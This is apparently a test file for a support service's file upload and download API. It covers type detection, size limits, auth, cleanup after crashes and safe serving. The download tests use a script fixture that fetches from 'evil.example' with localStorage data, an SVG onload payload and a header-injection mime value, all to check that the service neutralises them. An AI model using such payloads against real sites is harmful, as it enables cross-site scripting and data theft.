import crypto from 'node:crypto';
import { once } from 'node:events';
import fs from 'node:fs';
import net from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { Readable } from 'node:stream';

import { DEMO_CODES } from './seed';
import { request, startServer, type TestServer } from './test_client';
import { MAX_UPLOAD } from './uploads';

let s: TestServer;
let token: string;

beforeEach(async () => {
  s = await startServer();
  token = await s.login();
});
afterEach(() => s.close());

const upload = (query: string, body: Buffer, contentType?: string, t = token) =>
  s.call('POST', `/api/v1/uploads?${query}`, {
    token: t,
    raw: body,
    headers: contentType ? { 'Content-Type': contentType } : {},
  });

const uploadedFiles = () => fs.readdirSync(s.server.ctx.uploadsDir).length;

describe('upload', () => {
  test.each([
    ['image/png', '', 'image'],
    ['video/mp4', '', 'video'],
    ['audio/mpeg', '', 'audio'],
    ['audio/mp4', '&voice=true&duration_ms=5300', 'voice'],
    ['application/pdf', '', 'file'],
    [undefined, '', 'file'],
  ])('%s%s → kind %s', async (mime, extra, kind) => {
    const r = await upload(`name=${encodeURIComponent('Отчёт 1.bin')}${extra}`, Buffer.from('hello'), mime);
    expect(r.status).toBe(201);
    expect(r.json).toEqual({
      id: expect.stringMatching(/^[0-9a-f-]{36}$/),
      kind,
      name: 'Отчёт 1.bin',
      mime: mime ?? 'application/octet-stream',
      size: 5,
      duration_ms: kind === 'voice' ? 5300 : null,
    });
  });

  const ftyp = (brand: string) =>
    Buffer.concat([Buffer.from([0, 0, 0, 24]), Buffer.from(`ftyp${brand}`, 'latin1')]);
  test.each([
    ['IMG_0001', Buffer.from([0x89, 0x50, 0x4e, 0x47, 13, 10, 26, 10]), 'image/png', 'image'],
    ['photo', Buffer.from([0xff, 0xd8, 0xff, 0xe1, 0, 0]), 'image/jpeg', 'image'],
    ['VID_1.bin', Buffer.concat([ftyp('isom'), Buffer.alloc(8)]), 'video/mp4', 'video'],
    ['note', Buffer.concat([ftyp('M4A '), Buffer.alloc(8)]), 'audio/mp4', 'audio'],
    ['clip', Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 1, 2]), 'video/webm', 'video'],
    ['scan.dat', Buffer.from('%PDF-1.4\n'), 'application/pdf', 'file'],
    ['notes.TXT', Buffer.from('plain words'), 'text/plain', 'file'],
    ['blob', Buffer.from('plain words'), 'application/octet-stream', 'file'],
  ])(
    'a file sent as application/octet-stream (%s) is typed by its bytes, else its name',
    async (name, bytes, mime, kind) => {
      const r = await upload(`name=${name}`, bytes, 'application/octet-stream');
      expect([r.status, r.json.mime, r.json.kind]).toEqual([201, mime, kind]);
      const back = await s.call('GET', `/api/v1/attachments/${r.json.id}`, { token });
      expect([back.headers['content-type'], back.bytes.equals(bytes)]).toEqual([mime, true]);
    },
  );

  test("a browser's own voice recording keeps its type and comes back as it went", async () => {
    const webm = Buffer.concat([Buffer.from([0x1a, 0x45, 0xdf, 0xa3]), Buffer.alloc(300, 1)]);
    const r = await upload('name=voice.webm&voice=true&duration_ms=2100', webm, 'audio/webm;codecs=opus');
    expect(r.json).toMatchObject({ kind: 'voice', mime: 'audio/webm;codecs=opus', duration_ms: 2100 });
    const back = await s.call('GET', `/api/v1/attachments/${r.json.id}`, { token });
    expect([back.headers['content-type'], back.bytes.equals(webm)]).toEqual(['audio/webm;codecs=opus', true]);
  });

  test('an empty file → 400 empty_file, nothing kept', async () => {
    const before = uploadedFiles();
    const r = await upload('name=empty.txt', Buffer.alloc(0), 'text/plain');
    expect([r.status, r.json.error.code]).toEqual([400, 'empty_file']);
    expect(uploadedFiles()).toBe(before);
  });

  test('a streamed body over 100 MiB is cut off with 413 file_too_large and its partial file removed', async () => {
    const before = uploadedFiles();
    const chunk = Buffer.alloc(1 << 20, 7);
    let sent = 0;
    // no Content-Length: the server has to count while it reads
    const body = Readable.from(
      (function* () {
        while (sent <= MAX_UPLOAD + (4 << 20)) {
          sent += chunk.length;
          yield chunk;
        }
      })(),
    );
    const r = await s.call('POST', '/api/v1/uploads?name=big.bin', {
      token,
      stream: body,
      headers: { 'Content-Type': 'application/octet-stream' },
    });
    expect([r.status, r.json.error.code]).toEqual([413, 'file_too_large']);
    expect(uploadedFiles()).toBe(before);
    expect(s.server.db.prepare("SELECT COUNT(*) AS n FROM attachments WHERE name = 'big.bin'").get()).toEqual(
      { n: 0 },
    );
  }, 30_000);

  test('a declared length over the limit: the 413 reaches a client that reads only after sending, also after a pause', async () => {
    // As a browser does: the answer is read once the body is out. The pause outlasts the keep-alive limit.
    const sock = net.connect(Number(new URL(s.url).port), '127.0.0.1');
    await once(sock, 'connect');
    sock.pause();
    sock.on('error', () => {});
    sock.write(
      'POST /api/v1/uploads?name=big.bin HTTP/1.1\r\nHost: 127.0.0.1\r\n' +
        `Authorization: Bearer ${token}\r\nContent-Type: application/octet-stream\r\n` +
        `Content-Length: ${MAX_UPLOAD + 1}\r\n\r\n`,
    );
    sock.write(Buffer.alloc(1 << 20));
    await new Promise((r) => setTimeout(r, 6000));
    for (let i = 0; i < 16; i++) sock.write(Buffer.alloc(1 << 20));
    await new Promise((r) => setTimeout(r, 500));
    const chunks: Buffer[] = [];
    sock.on('data', (c: Buffer) => chunks.push(c));
    sock.resume();
    await new Promise((r) => setTimeout(r, 1000));
    sock.destroy();
    const text = Buffer.concat(chunks).toString();
    expect(text).toMatch(/^HTTP\/1\.1 413 /);
    expect(text).toContain('"file_too_large"');
  }, 20_000);

  test('a declared length over the limit is refused before reading', async () => {
    const r = await s.call('POST', '/api/v1/uploads?name=big.bin', {
      token,
      raw: Buffer.from('x'),
      headers: { 'Content-Length': MAX_UPLOAD + 1, 'Content-Type': 'text/plain' },
    });
    expect(r.status).toBe(413);
  });

  test.each(['duration_ms=abc', 'duration_ms=-5'])('bad query %s → validation_error', async (query) => {
    const r = await upload(`name=a.ogg&voice=true&${query}`, Buffer.from('x'), 'audio/ogg');
    expect(r.json.error.code).toBe('validation_error');
  });

  test('without a token → 401 invalid_token', async () => {
    const r = await upload('name=a.txt', Buffer.from('x'), 'text/plain', '');
    expect([r.status, r.json.error.code]).toEqual([401, 'invalid_token']);
  });
});

describe('download', () => {
  test('streams the bytes back with their type and length, to the same customer only', async () => {
    const bytes = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0, 1, 2, 255]);
    const { id } = (await upload('name=a.png', bytes, 'image/png')).json;
    const r = await s.call('GET', `/api/v1/attachments/${id}`, { token });
    expect(r.status).toBe(200);
    expect(r.headers['content-type']).toBe('image/png');
    expect(r.headers['content-length']).toBe(String(bytes.length));
    expect(r.bytes.equals(bytes)).toBe(true);

    const cases: [string | undefined, number, string][] = [
      [undefined, 401, 'invalid_token'],
      ['wrong-token', 401, 'invalid_token'],
      [await s.login(DEMO_CODES.many), 404, 'not_found'],
    ];
    for (const [t, status, code] of cases) {
      const denied = await s.call('GET', `/api/v1/attachments/${id}`, { token: t });
      expect([denied.status, denied.json.error.code]).toEqual([status, code]);
    }
  });

  test.each([
    ['invoice.pdf', 'text/html', '<script>fetch("//evil.example/?" + localStorage.length)</script>'],
    ['logo.svg', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'],
  ])('%s uploaded as %s is served as a download that never runs as a page here', async (name, type, body) => {
    const { id } = (await upload(`name=${name}`, Buffer.from(body), type)).json;
    const r = await s.call('GET', `/api/v1/attachments/${id}`, { token });
    expect(r.status).toBe(200);
    expect(r.headers['x-content-type-options']).toBe('nosniff');
    expect(r.headers['content-disposition']).toBe(`attachment; filename*=UTF-8''${name}`);
    expect(r.headers['content-security-policy']).toMatch(/^sandbox(;|$)/);
    expect(r.text).toBe(body);
  });

  test('a stored type that is no valid header value is served as application/octet-stream', async () => {
    const { id } = (await upload('name=a.txt', Buffer.from('hi'), 'text/plain')).json;
    s.server.db.prepare('UPDATE attachments SET mime = ? WHERE id = ?').run('text/plain\nX: y', id);
    const r = await s.call('GET', `/api/v1/attachments/${id}`, { token });
    expect([r.status, r.headers['content-type'], r.headers.x, r.text]).toEqual([
      200,
      'application/octet-stream',
      undefined,
      'hi',
    ]);
  });

  test('an uploaded file can be attached to a message once', async () => {
    const { id } = (await upload('name=photo.png', Buffer.from('png'), 'image/png')).json;
    const send = () =>
      s.call('POST', '/api/v1/tickets/4101/messages', { token, body: { body: '', attachment_ids: [id] } });
    const first = await send();
    expect(first.status).toBe(201);
    expect(first.json.attachments.map((a: { id: string }) => a.id)).toEqual([id]);
    expect((await send()).json.error.code).toBe('validation_error');
  });
});

test('a restart removes what uploads cut by a crash left, and keeps every whole upload', async () => {
  const dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'uploads-restart-'));
  const dbPath = path.join(dataDir, 'support.sqlite');
  try {
    const first = await startServer({ dataDir, dbPath });
    const t = await first.login();
    const kept = await request(first.url, 'POST', '/api/v1/uploads?name=kept.txt', {
      token: t,
      raw: Buffer.from('whole'),
      headers: { 'Content-Type': 'text/plain' },
    });
    expect(kept.status).toBe(201);
    await first.close();
    // What a crash in the middle of an upload leaves, in the new way and in the old one.
    const uploads = path.join(dataDir, 'uploads');
    fs.writeFileSync(path.join(uploads, `${crypto.randomUUID()}.part`), 'half');
    fs.writeFileSync(path.join(uploads, crypto.randomUUID()), 'half');

    const second = await startServer({ dataDir, dbPath });
    try {
      const rows = second.server.db.prepare('SELECT id FROM attachments').all() as { id: string }[];
      const files = fs.readdirSync(uploads);
      expect(files).toContain(kept.json.id);
      expect(files.filter((f) => !rows.some((r) => r.id === f))).toEqual([]);
      const back = await second.call('GET', `/api/v1/attachments/${kept.json.id}`, { token: t });
      expect(back.text).toBe('whole');
    } finally {
      await second.close();
    }
  } finally {
    fs.rmSync(dataDir, { recursive: true, force: true });
  }
});

test('an upload on its way is not yet under its id', async () => {
  let release!: () => void;
  const gate = new Promise<void>((r) => (release = r));
  const body = Readable.from(
    (async function* () {
      yield Buffer.from('first half ');
      await gate;
      yield Buffer.from('second half');
    })(),
  );
  const sending = s.call('POST', '/api/v1/uploads?name=slow.txt', {
    token,
    stream: body,
    headers: { 'Content-Type': 'text/plain' },
  });
  const dir = s.server.ctx.uploadsDir;
  const rows = () =>
    (s.server.db.prepare('SELECT id FROM attachments').all() as { id: string }[]).map((r) => r.id);
  const strays = () => fs.readdirSync(dir).filter((f) => !rows().includes(f));
  try {
    for (let i = 0; i < 100 && strays().length === 0; i++) await new Promise((r) => setTimeout(r, 20));
    expect(strays()).toEqual([expect.stringMatching(/\.part$/)]);
  } finally {
    release();
    // Done before the server closes, whatever the outcome.
    await sending.catch(() => undefined);
  }
  const r = await sending;
  expect(r.status).toBe(201);
  expect(strays()).toEqual([]);
});
